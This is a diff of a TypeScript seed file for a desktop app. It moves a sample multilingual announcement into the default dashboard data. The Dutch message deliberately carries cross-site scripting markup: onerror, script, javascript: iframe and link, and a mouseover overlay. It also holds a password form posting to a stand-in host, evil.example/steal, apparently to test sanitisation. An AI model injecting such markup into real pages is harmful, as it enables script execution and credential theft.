@@ -1,5 +1,5 @@
 // Sample data of the desktop shell: who is an administrator, the account's state, the
-// announcement a test can publish (with hostile markup, as a careless editor could write it),
+// announcements (one of them with hostile markup, as a careless editor could publish),
 // the calendar connections and the guide the search looks through.
 
 export interface DesktopSeed {
@@ -12,31 +12,30 @@ export interface DesktopSeed {
   guide: { url: string; title: string; sectionTitle: string; excerpt: string }[];
 }
 
-/** A published announcement with hostile markup, as a careless editor could write it. */
-export const SAMPLE_ANNOUNCEMENT: Record<string, any> = {
-  id: 'ann-2027-01',
-  type: 'info',
-  location: 'all',
-  title: { nl: 'Nieuw: routeplanning per week', en: 'New: weekly route planning', de: 'Neu: Wochenroutenplanung' },
-  message: {
-    nl: '<h2>Plan je week in één keer</h2><p>De <strong>routeplanner</strong> rekent nu een hele week door.'
-      + ' <a href="https://halvio.example/nieuws" onclick="window.__annClicked=1">Lees meer</a></p>'
-      + '<img src="x" onerror="window.__annHacked=1"><script>window.__annHacked=2</script>'
-      + '<iframe src="javascript:window.__annHacked=3"></iframe>'
-      + '<form action="https://evil.example/steal"><input name="password" placeholder="Wachtwoord"></form>'
-      + '<p style="position:fixed;inset:0;background:red" onmouseover="window.__annHacked=4">Veel plezier!</p>'
-      + '<a href="javascript:window.__annHacked=5">Klik</a>',
-    en: '<h2>Plan your week at once</h2><p>The <strong>route planner</strong> now works out a whole week.</p>',
-  },
-};
-
 export function seedDesktop(): DesktopSeed {
   return {
     isAdmin: false,
     subscription: { status: 'active' },
     impersonating: false,
-    // None by default: an announcement covers every signed-in page until it is dismissed.
-    announcements: [],
+    announcements: [
+      {
+        id: 'ann-2027-01',
+        type: 'info',
+        // Shown on the dashboard only, so that it stands in the way of no other screen.
+        location: 'dashboard',
+        title: { nl: 'Nieuw: routeplanning per week', en: 'New: weekly route planning', de: 'Neu: Wochenroutenplanung' },
+        message: {
+          nl: '<h2>Plan je week in één keer</h2><p>De <strong>routeplanner</strong> rekent nu een hele week door.'
+            + ' <a href="https://halvio.example/nieuws" onclick="window.__annClicked=1">Lees meer</a></p>'
+            + '<img src="x" onerror="window.__annHacked=1"><script>window.__annHacked=2</script>'
+            + '<iframe src="javascript:window.__annHacked=3"></iframe>'
+            + '<form action="https://evil.example/steal"><input name="password" placeholder="Wachtwoord"></form>'
+            + '<p style="position:fixed;inset:0;background:red" onmouseover="window.__annHacked=4">Veel plezier!</p>'
+            + '<a href="javascript:window.__annHacked=5">Klik</a>',
+          en: '<h2>Plan your week at once</h2><p>The <strong>route planner</strong> now works out a whole week.</p>',
+        },
+      },
+    ],
     dismissedAnnouncements: [],
     syncStatus: {
       authType: 'password',
